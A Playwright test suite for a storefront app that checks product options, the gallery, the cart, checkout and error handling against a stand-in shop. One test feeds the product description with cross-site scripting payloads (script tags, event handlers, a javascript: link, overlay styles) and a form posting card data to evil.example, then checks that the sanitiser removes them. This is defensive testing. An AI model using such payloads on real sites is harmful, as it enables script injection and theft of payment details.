import { expect, type Locator, type Page, test } from '@playwright/test';
import { DASHBOARD, launched, openApp, openings, recordOpenings, routes, topTitle } from './app';
import { atRest, nextFrames } from './motion';
import {
  CHECKOUT,
  PRODUCTS,
  productWith,
  productWithout,
  type ShopAnswer,
  type ShopRequest,
  standInShop,
} from './shop';

/**
 * The parentheses are part of the product's name, so they must be escaped wherever this goes into
 * a regular expression.
 */
const PAPERBACK = 'The Keeper of Small Lights (Paperback)';
const TEE = 'Keeper of Small Lights T-shirt';

/** The product page on top (covered pages stay in the document, hidden from assistive technology). */
const product = (page: Page) => page.locator('[data-testid="product-page"]:not([aria-hidden="true"] *)');
const heading = (page: Page, name: string) => product(page).getByRole('heading', { level: 2, name });
/**
 * Without exact, a name matches as a case-insensitive substring, so a one-letter size such as S
 * could match any value containing that letter.
 */
const chip = (page: Page, option: string, value: string) =>
  product(page).getByRole('group', { name: option }).getByRole('button', { name: value, exact: true });
const stock = (page: Page) => product(page).getByTestId('stock-label');
const price = (page: Page) => product(page).getByTestId('price-line');
/**
 * The accessible name carries the count, as in "Cart, 1 item", so only its beginning is matched
 * here and the tests check the number themselves.
 */
const cartButton = (page: Page) =>
  page
    .getByRole('banner')
    .filter({ visible: true })
    .getByRole('button', { name: /^Cart, / });

/** Opens the app with the shop stood in, and the paperback from the search. */
async function openPaperback(
  page: Page,
  answer?: (request: ShopRequest) => ShopAnswer,
): Promise<ShopRequest[]> {
  const requests = await standInShop(page, answer);
  await openApp(page);
  await recordOpenings(page);
  await page.getByRole('banner').getByRole('button', { name: 'Search' }).click();
  // The text goes to whatever has the focus, so this relies on the Search button having moved the
  // focus into the search field.
  await page.keyboard.type('paperback');
  // The replace turns "(Paperback)" into "\(Paperback\)"; unescaped, the parentheses would form a
  // group and the pattern would look for the name without them. Only the start is anchored,
  // because the result's name may go on after the title.
  await page.getByRole('button', { name: new RegExp(`^${PAPERBACK.replace(/[()]/g, '\\$&')}`) }).click();
  return requests;
}

/** From the paperback's page to the T-shirt's, through the recommended tile. */
async function openTee(page: Page, answer?: (request: ShopRequest) => ShopAnswer): Promise<ShopRequest[]> {
  // One answer function and one request list serve both products, so the paperback's requests are
  // in the list too.
  const requests = await openPaperback(page, answer);
  await product(page)
    .getByRole('list', { name: 'Recommended products' })
    .getByRole('listitem')
    .filter({ hasText: TEE })
    .click();
  // The paperback's page stays underneath. Waiting for the new heading keeps the callers from
  // tapping on the page that is about to be covered.
  await expect(heading(page, TEE)).toBeVisible();
  return requests;
}

test.describe('the storefront', () => {
  test('whose code cannot be fetched says so; "Try again" brings the product', async ({ page }) => {
    let refuse = true;
    await page.route(/\/_app\/StorefrontPage-[^/]*\.js$/, (route) =>
      refuse ? route.abort('internetdisconnected') : route.continue(),
    );
    await openPaperback(page);
    const frame = page.locator('[data-page-route]:not([aria-hidden="true"] *)').last();
    await expect(frame.getByText('The shop could not be loaded. Is the device online?')).toBeVisible();
    refuse = false;
    await frame.getByRole('button', { name: 'Try again' }).click();
    await expect(heading(page, PAPERBACK)).toBeVisible();
  });

  test('the search finds the printed edition and opens it; back returns to the results', async ({ page }) => {
    await openPaperback(page);
    await expect(heading(page, PAPERBACK)).toBeVisible();
    // Pushed directly: the page opener (and with it an interstitial) never saw it.
    expect([await routes(page), await openings(page)]).toEqual([[DASHBOARD, null], []]);
    // No options, in stock at once, the default variant's price.
    await expect(product(page).locator('[aria-pressed]')).toHaveCount(0);
    await expect(stock(page)).toHaveText('In Stock');
    await expect(price(page)).toHaveText('€18.00€14.99');
    await expect(product(page).getByRole('button', { name: 'ADD TO CART' })).toBeEnabled();

    await page.goBack();
    expect(await routes(page)).toEqual([DASHBOARD]);
    await expect(page.locator('input[placeholder="Search"]')).toHaveValue('paperback');
    await expect(
      page.getByRole('button', { name: new RegExp(`^${PAPERBACK.replace(/[()]/g, '\\$&')}`) }),
    ).toBeVisible();
  });

  test('the colour and size product goes through every stock and button state', async ({ page }) => {
    await openTee(page);
    const button = product(page).getByRole('button', {
      name: /^(SELECT PRODUCT OPTION|ADD TO CART|NOT IN STOCK)$/,
    });
    const states: [string | undefined, string | undefined, string, string, string, boolean][] = [
      [undefined, undefined, 'Select product option', '€28.00€22.00', 'SELECT PRODUCT OPTION', false],
      ['Amber', undefined, 'Select product option', '€28.00€22.00', 'SELECT PRODUCT OPTION', false],
      [undefined, 'S', 'In Stock', '€28.00€22.00', 'ADD TO CART', true],
      [undefined, 'M', 'Not In Stock', '€28.00€22.00', 'NOT IN STOCK', false],
      [undefined, 'L', 'In Stock', '€28.00€24.50', 'ADD TO CART', true],
      ['Slate', 'S', 'Not In Stock', '€22.00', 'NOT IN STOCK', false],
      [undefined, 'M', 'In Stock', '€22.00', 'ADD TO CART', true],
      [undefined, 'L', 'In Stock', '€24.50', 'ADD TO CART', true],
    ];
    for (const [color, size, stockText, priceText, label, enabled] of states) {
      if (color) await chip(page, 'Color', color).click();
      if (size) await chip(page, 'Size', size).click();
      await expect(stock(page)).toHaveText(stockText);
      await expect(price(page)).toHaveText(priceText);
      await expect(button).toHaveText(label);
      if (enabled) await expect(button).toBeEnabled();
      else await expect(button).toBeDisabled();
    }
    await expect(chip(page, 'Color', 'Slate')).toHaveAttribute('aria-pressed', 'true');
    await expect(chip(page, 'Color', 'Amber')).toHaveAttribute('aria-pressed', 'false');
  });

  test('the gallery swipes, jumps to a thumbnail, follows the variant and opens full screen', async ({
    page,
  }) => {
    await openTee(page);
    const gallery = product(page).getByTestId('gallery');
    await expect(gallery).toHaveAttribute('data-selected', '0');
    const box = await gallery.boundingBox();
    if (!box) throw new Error('The gallery is not laid out');
    const cdp = await page.context().newCDPSession(page);
    const touch = (type: 'touchStart' | 'touchMove' | 'touchEnd', x: number) =>
      cdp.send('Input.dispatchTouchEvent', {
        type,
        touchPoints: type === 'touchEnd' ? [] : [{ x, y: box.y + box.height / 2 }],
      });
    await touch('touchStart', 320);
    for (const x of [280, 220, 160, 100, 60]) await touch('touchMove', x);
    await touch('touchEnd', 60);
    await expect(gallery).toHaveAttribute('data-selected', '1');

    // No wrapping round: two more swipes end on the last picture.
    for (let i = 0; i < 2; i++) {
      await touch('touchStart', 320);
      for (const x of [240, 140, 60]) await touch('touchMove', x);
      await touch('touchEnd', 60);
      // The next swipe starts where a reader's would: once the slide has come to rest.
      await atRest(gallery);
    }
    await expect(gallery).toHaveAttribute('data-selected', '2');

    const thumbnails = product(page).getByRole('tablist', { name: 'Thumbnails' }).getByRole('tab');
    await expect(thumbnails).toHaveCount(3);
    expect((await thumbnails.first().boundingBox())?.width).toBe(72);
    await thumbnails.first().click();
    await expect(gallery).toHaveAttribute('data-selected', '0');
    await expect(thumbnails.first()).toHaveAttribute('aria-selected', 'true');

    // The chosen variant's picture: Slate is the second; Slate / L's own is not in the gallery.
    await chip(page, 'Color', 'Slate').click();
    await chip(page, 'Size', 'M').click();
    await expect(gallery).toHaveAttribute('data-selected', '1');
    await chip(page, 'Size', 'L').click();
    await expect(chip(page, 'Size', 'L')).toHaveAttribute('aria-pressed', 'true');
    await atRest(gallery);
    await expect(gallery).toHaveAttribute('data-selected', '1');
    await chip(page, 'Color', 'Amber').click();
    await expect(gallery).toHaveAttribute('data-selected', '0');

    // Full screen on a tap, on black, at the same picture; a tap on the picture closes it.
    await gallery.getByRole('img').first().click();
    const viewer = page.locator('.pswp');
    await expect(viewer).toBeVisible();
    await expect(page.locator('.pswp__bg')).toHaveCSS('background-color', 'rgb(0, 0, 0)');
    await expect(page.locator('.pswp__counter')).toHaveText('1 / 3');
    // The viewer takes taps once its opening zoom has ended: its black ground has faded fully in.
    await expect(page.locator('.pswp__bg')).toHaveCSS('opacity', '1');
    await atRest(viewer);
    await page.locator('.pswp__item:visible img.pswp__img').last().click();
    await expect(viewer).toHaveCount(0);
    // Back closes it too, and leaves the product page in place.
    await gallery.getByRole('img').first().click();
    await expect(viewer).toBeVisible();
    await page.goBack();
    await expect(viewer).toHaveCount(0);
    await expect(heading(page, TEE)).toBeVisible();
  });

  test('"Try again" after each kind of failure, with its title', async ({ page }) => {
    const failures: ShopAnswer[] = [
      'unreachable',
      { body: { errors: [{ message: 'Variable $productId of type ID! was provided invalid value' }] } },
      { body: { data: { product: null } } },
      { status: 500, body: { errors: [{ message: 'Internal error' }] } },
    ];
    const titles = [
      'Network error. Failed to load product. Is the device online?',
      'There was an error while trying to load product',
      'The product not found',
      'There was an error while trying to load product',
    ];
    await openPaperback(page, (request) =>
      request.operationName === 'ReadProductById' ? failures.shift() : undefined,
    );
    for (const title of titles) {
      const panel = page.getByRole('alert');
      await expect(panel).toContainText(title);
      await panel.getByRole('button', { name: 'Try again' }).click();
    }
    await expect(heading(page, PAPERBACK)).toBeVisible();
  });

  test('the recommended strip tells its failure, and the page stays usable', async ({ page }) => {
    await openPaperback(page, (request) =>
      request.operationName === 'ReadProductRecommendations' ? 'unreachable' : undefined,
    );
    // The browser's own words for a fetch that got no answer (Chromium adds the host).
    await expect(product(page).getByText(/^Error: /)).toHaveText(/^Error: Exception: Failed to fetch/);
    await product(page).getByRole('button', { name: 'ADD TO CART' }).click();
    // The message can be swiped away before its four seconds are up.
    const message = page.getByText('Added to cart');
    await expect(message).toBeVisible();
    const box = await message.boundingBox();
    if (!box) throw new Error('The message is not laid out');
    const cdp = await page.context().newCDPSession(page);
    const at = (y: number) => [{ x: box.x + box.width / 2, y }];
    await cdp.send('Input.dispatchTouchEvent', { type: 'touchStart', touchPoints: at(box.y + 10) });
    for (const dy of [15, 35, 60]) {
      await cdp.send('Input.dispatchTouchEvent', { type: 'touchMove', touchPoints: at(box.y + 10 + dy) });
    }
    await cdp.send('Input.dispatchTouchEvent', { type: 'touchEnd', touchPoints: [] });
    await expect(message).toBeHidden({ timeout: 1500 });
  });

  test('recommended tiles show their pictures, a broken one, and open their product', async ({ page }) => {
    await openPaperback(page);
    const tiles = product(page).getByRole('list', { name: 'Recommended products' }).getByRole('listitem');
    await expect(tiles).toHaveCount(2);
    await expect(tiles.nth(0).locator('[data-picture-state]')).toHaveAttribute(
      'data-picture-state',
      'loaded',
    );
    await expect(tiles.nth(1).locator('[data-picture-state]')).toHaveAttribute(
      'data-picture-state',
      'failed',
    );
    const size = await tiles.nth(0).boundingBox();
    const strip = await product(page).getByRole('list', { name: 'Recommended products' }).boundingBox();
    expect(size?.height).toBe(300);
    expect(Math.round(((size?.width ?? 0) / (strip?.width ?? 1)) * 100)).toBe(45);
    await tiles.nth(1).click();
    await expect(heading(page, 'Lighthouse Bookmarks, set of three')).toBeVisible();
    expect(await routes(page)).toEqual([DASHBOARD, null, null]);
    await page.goBack();
    await expect(heading(page, PAPERBACK)).toBeVisible();
  });

  test('adds to the cart, names the limit, lists the cart and checks out at the shop', async ({ page }) => {
    const requests = await openTee(page);
    await chip(page, 'Color', 'Slate').click();
    await chip(page, 'Size', 'M').click(); // one in stock
    const add = product(page).getByRole('button', { name: 'ADD TO CART' });
    await add.click();
    await expect(page.getByText('Added to cart')).toBeVisible();
    await expect(cartButton(page)).toHaveAccessibleName('Cart, 1 item');
    await add.click();
    await expect(page.getByText('Only 1 available')).toBeVisible();
    await expect(cartButton(page)).toHaveAccessibleName('Cart, 1 item');
    // The message goes after four seconds.
    await expect(page.getByText('Only 1 available')).toBeHidden({ timeout: 6000 });

    await page.goBack();
    await product(page).getByRole('button', { name: 'ADD TO CART' }).click();
    await expect(page.getByText('Added to cart')).toBeVisible();
    await product(page).getByRole('button', { name: 'ADD TO CART' }).click();
    await expect(cartButton(page)).toHaveAccessibleName('Cart, 3 items');

    await cartButton(page).click();
    const sheet = page.getByRole('dialog', { name: 'Cart' });
    const lines = sheet.getByRole('list', { name: 'Cart lines' }).getByTestId('cart-line');
    await expect(lines).toHaveText([`${TEE}Slate / M1 × €22.00€22.00`, `${PAPERBACK}2 × €14.99€29.98`]);
    await expect(sheet.getByTestId('cart-total')).toHaveText('Total€51.98');

    const popup = page.waitForEvent('popup');
    await sheet.getByRole('button', { name: 'Checkout' }).click();
    await expect.poll(() => launched(page)).toEqual([expect.stringMatching(`^${CHECKOUT}\\?lines=`)]);
    await expect((await popup).getByRole('heading', { name: 'Demo checkout' })).toBeVisible();
    const checkout = requests.find((r) => r.operationName === 'CreateCheckoutCart');
    expect(checkout?.variables).toEqual({
      lines: [
        { merchandiseId: 'gid://shopify/ProductVariant/5100000005', quantity: 1 },
        { merchandiseId: 'gid://shopify/ProductVariant/5200000001', quantity: 2 },
      ],
    });
    // Back closes the sheet and keeps the page.
    await page.bringToFront();
    await page.goBack();
    await expect(sheet).toBeHidden();
    await expect(heading(page, PAPERBACK)).toBeVisible();
  });

  test('a failed checkout says so and keeps the cart', async ({ page }) => {
    await openPaperback(page, (request) =>
      request.operationName === 'CreateCheckoutCart' ? 'unreachable' : undefined,
    );
    await product(page).getByRole('button', { name: 'ADD TO CART' }).click();
    await expect(cartButton(page)).toHaveAccessibleName('Cart, 1 item');
    await cartButton(page).click();
    const sheet = page.getByRole('dialog', { name: 'Cart' });
    await sheet.getByRole('button', { name: 'Checkout' }).click();
    await expect(sheet.getByRole('alert')).toHaveText(
      'The checkout could not be started. Is the device online?',
    );
    await expect(sheet.getByRole('list', { name: 'Cart lines' }).getByRole('listitem')).toHaveCount(1);
    expect(await launched(page)).toEqual([]);
  });

  test('a hostile description runs nothing and covers nothing', async ({ page }) => {
    const hostile = [
      '<h2>Care</h2><script>window.pwned = "script"</script>',
      '<img src="x" onerror="window.pwned = \'onerror\'">',
      '<a href="javascript:window.pwned = \'link\'">a javascript link</a>',
      '<iframe srcdoc="<script>parent.pwned = \'frame\'</script>"></iframe>',
      '<form action="https://evil.example/steal"><input name="card"><button>Pay</button></form>',
      '<svg onload="window.pwned = \'svg\'"><circle r="10"></circle></svg>',
      '<div style="position:fixed;inset:0;z-index:99999;background:red">covering</div>',
      '<style>body { display: none }</style><p class="MuiBackdrop-root">still text</p>',
    ].join('');
    await openPaperback(page, (request) =>
      request.operationName === 'ReadProductById'
        ? productWith(PRODUCTS.paperback, { descriptionHtml: hostile })
        : undefined,
    );
    const description = product(page).getByTestId('product-description');
    await expect(description.getByRole('heading', { name: 'Care' })).toBeVisible();
    await expect(
      description.locator('script, iframe, form, input, svg, style, [style], [class], [onerror]'),
    ).toHaveCount(0);
    await description.getByText('a javascript link').click();
    await nextFrames(page);
    expect(await page.evaluate(() => (window as { pwned?: string }).pwned)).toBeUndefined();
    expect(await launched(page)).toEqual([]);
    // Nothing lies over the page: the button under the description's text takes the tap.
    const add = product(page).getByRole('button', { name: 'ADD TO CART' });
    await add.click({ trial: true });
    await add.click();
    await expect(page.getByText('Added to cart')).toBeVisible();
    await expect(page.locator('body')).toBeVisible();
  });
});

/**
 * How the icon in `control` is drawn: the box of its text, which is one glyph of the icon's size
 * when the build's icon font has the glyph (its name as letters, far wider, when it has not).
 */
async function drawnIcon(control: Locator) {
  return control.locator('.app-icon').evaluate(async (icon) => {
    await document.fonts.ready;
    const range = document.createRange();
    range.selectNodeContents(icon);
    const text = range.getBoundingClientRect();
    return {
      size: Number.parseFloat(getComputedStyle(icon).fontSize),
      width: Math.round(text.width),
      height: Math.round(text.height),
    };
  });
}

/** One glyph as wide and as high as the icon's size. */
const ONE_GLYPH = (size: number) => ({ size, width: size, height: size });

/** Reloads the app on the paperback's page, which it opens again at its address. */
async function reloadPaperback(page: Page) {
  await page.reload();
  await page.waitForFunction(() => window.appTest !== undefined);
  await expect(heading(page, PAPERBACK)).toBeVisible({ timeout: 10_000 });
  expect(await routes(page)).toEqual([DASHBOARD, null]);
}

/** The cart sheet, opened from the bar. */
async function openCart(page: Page) {
  await cartButton(page).click();
  const sheet = page.getByRole('dialog', { name: 'Cart' });
  await expect(sheet).toBeVisible();
  return sheet;
}

test.describe('what a shopper sees', () => {
  test('every shop icon is drawn, as one glyph of its size', async ({ page }) => {
    await openPaperback(page);
    await expect(heading(page, PAPERBACK)).toBeVisible();
    // With the cart still empty, the cart button shows its icon and no number, as large as the
    // bar's other icons.
    await expect(cartButton(page)).toHaveAccessibleName('Cart, 0 items');
    const barIcon = await drawnIcon(
      page.getByRole('banner').filter({ visible: true }).getByRole('button', { name: 'About' }),
    );
    expect(barIcon).toEqual(ONE_GLYPH(barIcon.size));
    expect(await drawnIcon(cartButton(page))).toEqual(ONE_GLYPH(barIcon.size));
    await product(page).getByRole('button', { name: 'ADD TO CART' }).click();
    await expect(cartButton(page)).toHaveAccessibleName('Cart, 1 item');
    const sheet = await openCart(page);
    expect(await drawnIcon(sheet.getByRole('button', { name: 'Close cart' }))).toEqual(ONE_GLYPH(24));
    for (const name of [/^One more /, /^Remove /]) {
      expect(await drawnIcon(sheet.getByRole('button', { name }))).toEqual(ONE_GLYPH(20));
    }
    // − is disabled at one, and drawn all the same.
    expect(await drawnIcon(sheet.getByRole('button', { name: /^One fewer / }))).toEqual(ONE_GLYPH(20));
    await sheet.getByRole('button', { name: 'Close cart' }).click();
    await expect(sheet).toBeHidden();
    const tiles = product(page).getByRole('list', { name: 'Recommended products' }).getByRole('listitem');
    await expect(tiles.nth(1).locator('[data-picture-state]')).toHaveAttribute(
      'data-picture-state',
      'failed',
    );
    expect(await drawnIcon(tiles.nth(1).getByRole('img', { name: 'No picture' }))).toEqual(ONE_GLYPH(56));
    await tiles.nth(1).click();
    await expect(heading(page, 'Lighthouse Bookmarks, set of three')).toBeVisible();
    expect(await drawnIcon(product(page).getByRole('img', { name: 'No pictures' }))).toEqual(ONE_GLYPH(64));
  });

  test('reviews: a page of them and more, none, or the service failing', async ({ page }) => {
    await openTee(page);
    const reviews = product(page).getByRole('region', { name: 'Reviews' });
    await expect(reviews.getByRole('heading', { name: 'Reviews (7)' })).toBeVisible();
    await expect(reviews.getByRole('article')).toHaveCount(5);
    await expect(reviews.getByRole('article').first()).toContainText('Glows just right');
    await expect(reviews.getByRole('article').first().getByLabel('5 of 5 stars')).toBeVisible();
    await reviews.getByRole('button', { name: 'More reviews' }).click();
    await expect(reviews.getByRole('article')).toHaveCount(7);
    await expect(reviews.getByRole('button', { name: 'More reviews' })).toBeHidden();

    await page.goBack();
    const paperbackReviews = product(page).getByRole('region', { name: 'Reviews' });
    await expect(paperbackReviews).toHaveText('No product reviews');
    await product(page)
      .getByRole('list', { name: 'Recommended products' })
      .getByRole('listitem')
      .filter({ hasText: 'Lighthouse Bookmarks' })
      .click();
    await expect(heading(page, 'Lighthouse Bookmarks, set of three')).toBeVisible();
    await expect(product(page).getByRole('region', { name: 'Reviews' })).toHaveText(
      'There was an error while trying to load product reviews',
    );
  });

  test('a chip whose choice has nothing left says so before it is tapped, and can still be tapped', async ({
    page,
  }) => {
    await openTee(page);
    await chip(page, 'Color', 'Amber').click();
    await expect(chip(page, 'Size', 'M')).toHaveAccessibleDescription('Sold out');
    await expect(chip(page, 'Size', 'S')).toHaveAccessibleDescription('');
    await chip(page, 'Color', 'Slate').click();
    await expect(chip(page, 'Size', 'M')).toHaveAccessibleDescription('');
    await expect(chip(page, 'Size', 'S')).toHaveAccessibleDescription('Sold out');
    await chip(page, 'Size', 'S').click();
    await expect(chip(page, 'Size', 'S')).toHaveAttribute('aria-pressed', 'true');
    await expect(stock(page)).toHaveText('Not In Stock');
  });

  test('the cart: − and + within the stock, remove, and the same cart after a reload', async ({ page }) => {
    await openTee(page);
    await chip(page, 'Color', 'Amber').click();
    await chip(page, 'Size', 'S').click(); // two in stock
    await product(page).getByRole('button', { name: 'ADD TO CART' }).click();
    await expect(cartButton(page)).toHaveAccessibleName('Cart, 1 item');
    await page.goBack();
    await product(page).getByRole('button', { name: 'ADD TO CART' }).click();
    await expect(cartButton(page)).toHaveAccessibleName('Cart, 2 items');

    const sheet = await openCart(page);
    const lines = sheet.getByRole('list', { name: 'Cart lines' }).getByTestId('cart-line');
    const tee = `${TEE}, Amber / S`;
    await sheet.getByRole('button', { name: `One more ${tee}` }).click();
    await expect(lines).toHaveText([`${TEE}Amber / S2 × €22.00€44.00`, `${PAPERBACK}1 × €14.99€14.99`]);
    await sheet.getByRole('button', { name: `One more ${tee}` }).click();
    await expect(sheet.getByText('Only 2 available')).toBeVisible();
    await expect(lines.first()).toHaveText(`${TEE}Amber / S2 × €22.00€44.00`);
    await sheet.getByRole('button', { name: `One fewer ${tee}` }).click();
    await expect(lines.first()).toHaveText(`${TEE}Amber / S1 × €22.00€22.00`);
    await expect(sheet.getByRole('button', { name: `One fewer ${tee}` })).toBeDisabled();
    await sheet.getByRole('button', { name: `Remove ${PAPERBACK}` }).click();
    await expect(lines).toHaveText([`${TEE}Amber / S1 × €22.00€22.00`]);
    await expect(sheet.getByTestId('cart-total')).toHaveText('Total€22.00');
    await sheet.getByRole('button', { name: 'Close cart' }).click();
    await expect(cartButton(page)).toHaveAccessibleName('Cart, 1 item');

    await reloadPaperback(page);
    await expect(cartButton(page)).toHaveAccessibleName('Cart, 1 item');
    const again = await openCart(page);
    await expect(again.getByTestId('cart-line')).toHaveText([`${TEE}Amber / S1 × €22.00€22.00`]);
  });

  test('a kept line whose variant the shop no longer has is dropped, and said once', async ({ page }) => {
    let soldOut = false;
    await openTee(page, (request) =>
      soldOut && request.operationName === 'ReadProductById' && request.variables.productId === PRODUCTS.tee
        ? productWithout(PRODUCTS.tee, 'gid://shopify/ProductVariant/5100000001')
        : undefined,
    );
    await chip(page, 'Color', 'Amber').click();
    await chip(page, 'Size', 'S').click();
    await product(page).getByRole('button', { name: 'ADD TO CART' }).click();
    await page.goBack();
    await product(page).getByRole('button', { name: 'ADD TO CART' }).click();
    await expect(cartButton(page)).toHaveAccessibleName('Cart, 2 items');

    soldOut = true;
    await reloadPaperback(page);
    await expect(cartButton(page)).toHaveAccessibleName('Cart, 1 item');
    const sheet = await openCart(page);
    await expect(sheet.getByRole('alert')).toHaveText(
      'An item of your cart is no longer sold and was taken out.',
    );
    await expect(sheet.getByTestId('cart-line')).toHaveText([`${PAPERBACK}1 × €14.99€14.99`]);
    await sheet.getByRole('button', { name: 'Close cart' }).click();
    await expect(sheet).toBeHidden();
    const again = await openCart(page);
    await expect(again.getByTestId('cart-line')).toHaveText([`${PAPERBACK}1 × €14.99€14.99`]);
    await expect(again.getByRole('alert')).toHaveCount(0);
  });

  test('answers without data or errors say what the shop gave: no product, no recommendations', async ({
    page,
  }) => {
    let empty = 'ReadProductById';
    await openPaperback(page, (request) => (request.operationName === empty ? { body: {} } : undefined));
    const panel = page.getByRole('alert');
    await expect(panel).toContainText('The product not found');
    empty = 'ReadProductRecommendations';
    await panel.getByRole('button', { name: 'Try again' }).click();
    await expect(heading(page, PAPERBACK)).toBeVisible();
    await expect(product(page).getByText(/^Error: /)).toHaveText(/recommended products not received$/);
  });
});

test.describe('product addresses', () => {
  test('a product page has its own address, which reopens it over the first page', async ({ page }) => {
    await openTee(page);
    await expect(page).toHaveURL(/\/product\/7000000000001$/);
    await page.reload();
    await page.waitForFunction(() => window.appTest !== undefined);
    await expect(heading(page, TEE)).toBeVisible({ timeout: 10_000 });
    expect(await routes(page)).toEqual([DASHBOARD, null]);
    await expect(page).toHaveURL(/\/product\/7000000000001$/);
    // Back goes to the first page, and its address.
    await page.getByRole('banner').filter({ visible: true }).getByRole('button', { name: 'Back' }).click();
    await expect.poll(() => routes(page)).toEqual([DASHBOARD]);
    await expect(page).not.toHaveURL(/\/product\//);
  });

  test("a product's address opened afresh shows the product; the build's own entry keeps its title", async ({
    page,
  }) => {
    await standInShop(page);
    await page.goto('./product/7000000000002');
    await page.waitForFunction(() => window.appTest !== undefined);
    await expect(heading(page, PAPERBACK)).toBeVisible({ timeout: 10_000 });
    await expect(topTitle(page)).toHaveText(PAPERBACK);
  });
});
